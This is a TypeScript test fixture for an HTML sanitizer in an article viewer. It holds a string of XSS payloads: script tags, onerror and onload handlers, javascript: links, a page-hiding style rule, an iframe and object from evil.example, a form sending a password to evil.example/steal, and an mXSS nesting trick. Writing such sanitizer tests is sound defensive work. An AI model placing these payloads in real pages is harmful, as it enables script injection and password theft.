// An article written to do harm: every way HTML can run code, restyle the page, frame or post
// somewhere, or reach a non-web address. Shown through the article view, none of it may act.
// Each attempt that runs sets a flag on window; the readable text around them must stay.
export const hostileArticle = [
  '<h3>充值须知</h3>',
  '<p>正文第一段</p>',
  '<script>window.__articleHacked = "script"</script>',
  '<img src="x" onerror="window.__articleHacked = \'onerror\'">',
  '<img src="javascript:window.__articleHacked=\'img-js\'">',
  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="data">',
  '<img src="https://images.example/ok.png" alt="网图">',
  '<svg onload="window.__articleHacked = \'svg\'"><circle r="5"></circle></svg>',
  '<style>body { display: none !important; }</style>',
  '<p style="position:fixed;inset:0;background:red" onclick="window.__articleHacked = \'click\'">正文第二段</p>',
  '<iframe src="https://evil.example/"></iframe>',
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
  '<a href="javascript:window.__articleHacked=\'link\'">危险链接</a>',
  '<a href="https://evil.example/">外部链接</a>',
  '<object data="https://evil.example/x.swf"></object>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__articleHacked=\'mxss\'">',
].join('');

export const hostileMarkers = {
  /** Texts that must still be shown. */
  kept: ['充值须知', '正文第一段', '正文第二段', '危险链接', '外部链接'],
} as const;
